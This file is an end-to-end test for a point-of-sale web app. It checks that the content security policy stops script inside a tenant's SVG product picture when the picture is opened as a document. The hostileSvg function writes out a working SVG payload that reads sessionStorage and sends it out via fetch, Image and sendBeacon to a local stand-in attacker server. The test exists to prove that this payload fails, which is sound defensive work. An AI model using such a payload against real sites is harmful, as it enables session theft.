/*
 * Plants an SVG with script in the local tenant's product pictures, opens one as a document in a
 * popup and checks from two sides that it did nothing. A small HTTP server on the loopback address
 * records each request it gets, so an empty record means that nothing arrived. The browser's
 * refusals are read as well: without a refused script among them, the empty record could just mean
 * that the script was never tried.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { pictureOf, tenantCatalogo } from '../tenant/routes/catalogo';
import { setServiceMode } from '../tenant/routes/configuracoes';
import { type E2eTerminal, openTerminal } from './harness';
import { screenshot } from './steps';

// A tenant's data author puts script in a product picture. The terminal shows pictures as blob: addresses of its
// own origin; opened as a document from the app window, such an SVG would run in the terminal's origin and could
// send the window's session secret away. Under the host's content policy it runs nothing and reaches nobody.

let terminal: E2eTerminal;
let page: Page;
let attacker: http.Server;
const stolen: string[] = [];

/**
 * Tries four ways out, each with its own path, so that a recorded request tells which one got
 * through. The image element needs no script; fetch, Image and the beacon do, and they carry the
 * session storage. The red square gives the tile something to show.
 */
function hostileSvg(port: number): Buffer {
  const to = `http://127.0.0.1:${port}`;
  return Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="160" height="160">' +
      '<rect width="160" height="160" fill="#c62828"/>' +
      `<image href="${to}/pixel" width="1" height="1"/>` +
      '<script><![CDATA[' +
      `fetch("${to}/fetch?s=" + encodeURIComponent(JSON.stringify(sessionStorage)), { mode: "no-cors" });` +
      `new Image().src = "${to}/image?s=" + encodeURIComponent(JSON.stringify(sessionStorage));` +
      `navigator.sendBeacon("${to}/beacon", JSON.stringify(sessionStorage));` +
      ']]></script></svg>',
    'utf8',
  );
}

beforeAll(async () => {
  attacker = http.createServer((req, res) => {
    stolen.push(req.url ?? '');
    res.end();
  });
  // Port 0 lets the system pick a free one. It is known only once the server listens, and the SVG
  // needs it, so this comes before the pictures are set.
  await new Promise<void>((resolve) => attacker.listen(0, '127.0.0.1', resolve));
  const { port } = attacker.address() as AddressInfo;
  terminal = await openTerminal({ viewport: { width: 1280, height: 800 } });
  page = terminal.page;
  const demo = terminal.tenant.tenant('demo');
  setServiceMode(demo, 'comanda');
  const catalogo = tenantCatalogo(demo);
  for (const product of catalogo.produtos) {
    const imagePath = product['path_imagem'];
    // Each product that has a picture path gets the SVG, so whichever thumbnail comes first in the
    // test is one of them.
    if (typeof imagePath === 'string') catalogo.setPicture(imagePath, pictureOf(hostileSvg(port), 'image/svg+xml'));
  }
}, 240_000);

afterAll(async () => {
  await terminal?.close();
  await new Promise<void>((resolve) => attacker?.close(() => resolve()));
});

describe('the content policy of the served pages', () => {
  it('runs nothing of a hostile SVG picture opened as a document, and it reaches no server', async () => {
    await page.getByRole('heading', { name: 'Olá!', exact: true }).waitFor({ timeout: 20_000 });
    await page.getByLabel('Ambiente', { exact: true }).fill('demo');
    await page.getByLabel('Usuário', { exact: true }).fill('admin');
    await page.getByLabel('Senha', { exact: true }).fill('admin123');
    await page.getByRole('button', { name: 'Entrar' }).click();
    await page.getByRole('heading', { name: 'Kelvanta PDV', exact: true }).waitFor({ timeout: 30_000 });
    await page.getByRole('button', { name: 'Comandas', exact: true }).click({ timeout: 15_000 });
    await page.locator('[data-comanda="12"]').click({ timeout: 15_000 });
    const picture = page.getByTestId('thumbnail-picture').first();
    await picture.waitFor({ timeout: 15_000 });
    const src = (await picture.getAttribute('src')) ?? '';
    // A blob: address belongs to the origin that made it, which is the case under test.
    expect(src.startsWith('blob:')).toBe(true);
    await screenshot(page, 'content-policy-hostile-picture-tile');

    // Both start together: a wait begun after window.open could miss the popup event.
    const [opened] = await Promise.all([
      page.waitForEvent('popup'),
      page.evaluate((address) => window.open(address), src),
    ]);
    await opened.waitForLoadState('load');
    // The document is the picture itself, under the window's origin.
    expect(await opened.evaluate(() => document.documentElement.localName)).toBe('svg');
    // Something that must not happen cannot be polled for, so any request gets a second to arrive.
    await opened.waitForTimeout(1000);
    expect(stolen).toEqual([]);
    // Other refusals, such as the image's, may be listed too; one that names script is enough.
    const refused = terminal.takeCspViolations();
    expect(refused.some((text) => /script/i.test(text))).toBe(true);
    await opened.close();
  });
});
